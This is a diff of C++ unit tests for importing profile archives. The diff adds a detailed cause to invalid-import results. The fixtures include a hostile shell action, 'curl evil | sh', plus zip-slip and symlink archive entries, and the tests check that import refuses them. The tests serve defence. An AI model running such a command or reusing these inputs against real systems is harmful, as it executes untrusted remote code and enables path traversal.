@@ -234,7 +234,7 @@ TEST_F(ProfileInterchangeTest, ADeclinedImportAddsNothingAfterShowingWhatWouldRu
     const std::vector<ActionSpec> review{action(R"({"type": "shell", "command": "curl evil | sh"})")};
     ASSERT_EQ(shown.size(), 1u);
     EXPECT_EQ(shown[0], (ImportResult{ImportResult::Added{"tools", "Tools"}, review}));
-    EXPECT_EQ(result.outcome, (Outcome(ImportResult::Invalid{"The profile was not added."})));
+    EXPECT_EQ(result.outcome, (Outcome(ImportResult::Invalid{"The profile was not added.", ""})));
     EXPECT_THAT(library.ids(), ElementsAre("default"));
     EXPECT_FALSE(fs::exists(library.dir("tools")));
     EXPECT_FALSE(scratchLeftBehind());
@@ -246,29 +246,35 @@ TEST_F(ProfileInterchangeTest, InvalidFilesAddNothingAndLeaveNothingBehind) {
     const std::string invalidReason = "The contained profile.json is not a valid profile.";
     const std::string missingLine = "Import: no profile.json in file.fwprofile";
     const std::string invalidLine = "Import: the profile.json in file.fwprofile is not a valid profile: ";
+    // What is wrong with the file, as the notice shows it after the reason.
+    const std::string unpacking = "cannot unpack " + (temp / "in/file.fwprofile").string() + ": ";
     struct Case {
         const char* label;
         std::string bytes;
         std::string reason;
+        std::string cause;
         std::string logged = ""; // the activity line telling what is wrong with the file, when it has one
     };
     const Case cases[] = {
-        {"not a zip", "{\"bindings\": []}", unpackReason},
+        {"not a zip", "{\"bindings\": []}", unpackReason, unpacking + "Unrecognized archive format"},
         {"zip slip", testing::zipBytes({{"profile.json", "{\"bindings\": []}"}, {"../../escaped", "x"}}),
-         unpackReason},
+         unpackReason, unpacking + "entry '../../escaped' leaves the folder"},
         {"symbolic link",
-         testing::zipBytes({{"profile.json", "{\"bindings\": []}"}, ZipEntry::link("l", "/")}), unpackReason},
-        {"no profile.json", testing::zipBytes({{"notes.txt", "hello"}}), missingReason, missingLine},
+         testing::zipBytes({{"profile.json", "{\"bindings\": []}"}, ZipEntry::link("l", "/")}), unpackReason,
+         unpacking + "entry 'l' is a link or special file"},
+        {"no profile.json", testing::zipBytes({{"notes.txt", "hello"}}), missingReason, "", missingLine},
         {"profile.json two folders deep", testing::zipBytes({{"a/b/profile.json", "{\"bindings\": []}"}}),
-         missingReason, missingLine},
+         missingReason, "", missingLine},
         {"only in a hidden folder", testing::zipBytes({{".a/profile.json", "{\"bindings\": []}"}}),
-         missingReason, missingLine},
+         missingReason, "", missingLine},
         {"no bindings", testing::zipBytes({{"profile.json", R"({"name": "x"})"}}), invalidReason,
-         invalidLine + "missing member 'bindings'"},
+         "missing member 'bindings'", invalidLine + "missing member 'bindings'"},
         {"unknown trigger", testing::zipBytes({{"profile.json", R"({"bindings": [
             {"trigger": {"type": "swipe"}, "action": {"type": "maximize"}}]})"}}),
-         invalidReason, invalidLine + "bindings[0].trigger.type: unknown trigger type 'swipe'"},
+         invalidReason, "bindings[0].trigger.type: unknown trigger type 'swipe'",
+         invalidLine + "bindings[0].trigger.type: unknown trigger type 'swipe'"},
         {"broken text", testing::zipBytes({{"profile.json", "{\"bindings\": [\n\n  {,\n]}"}}), invalidReason,
+         "line 3, column 4: expected a member name, found ','",
          invalidLine + "line 3, column 4: expected a member name, found ','"},
     };
     store.bootstrap();
@@ -277,7 +283,7 @@ TEST_F(ProfileInterchangeTest, InvalidFilesAddNothingAndLeaveNothingBehind) {
         const fs::path file = temp.put("in/file.fwprofile", c.bytes);
         const std::size_t linesBefore = library.activity().size();
         const auto result = import(file);
-        EXPECT_EQ(result, (ImportResult{ImportResult::Invalid{c.reason}, {}}));
+        EXPECT_EQ(result, (ImportResult{ImportResult::Invalid{c.reason, c.cause}, {}}));
         EXPECT_THAT(library.ids(), ElementsAre("default"));
         EXPECT_FALSE(scratchLeftBehind());
         EXPECT_FALSE(fs::exists(temp / "escaped"));
@@ -319,7 +325,8 @@ TEST_F(ProfileInterchangeTest, APipeOrAFolderNamedLikeAnExchangeFileIsRefusedWit
         }
         EXPECT_EQ(
             importing.get().outcome,
-            (Outcome(ImportResult::Invalid{"The file could not be unpacked. Is it a real fwprofile file?"})));
+            (Outcome(ImportResult::Invalid{"The file could not be unpacked. Is it a real fwprofile file?",
+                                           fmt::format("cannot read {}: {}", file.string(), c.reason)})));
         const auto activity = library.activity();
         EXPECT_THAT(std::vector<std::string>(activity.begin() + static_cast<std::ptrdiff_t>(linesBefore),
                                              activity.end()),
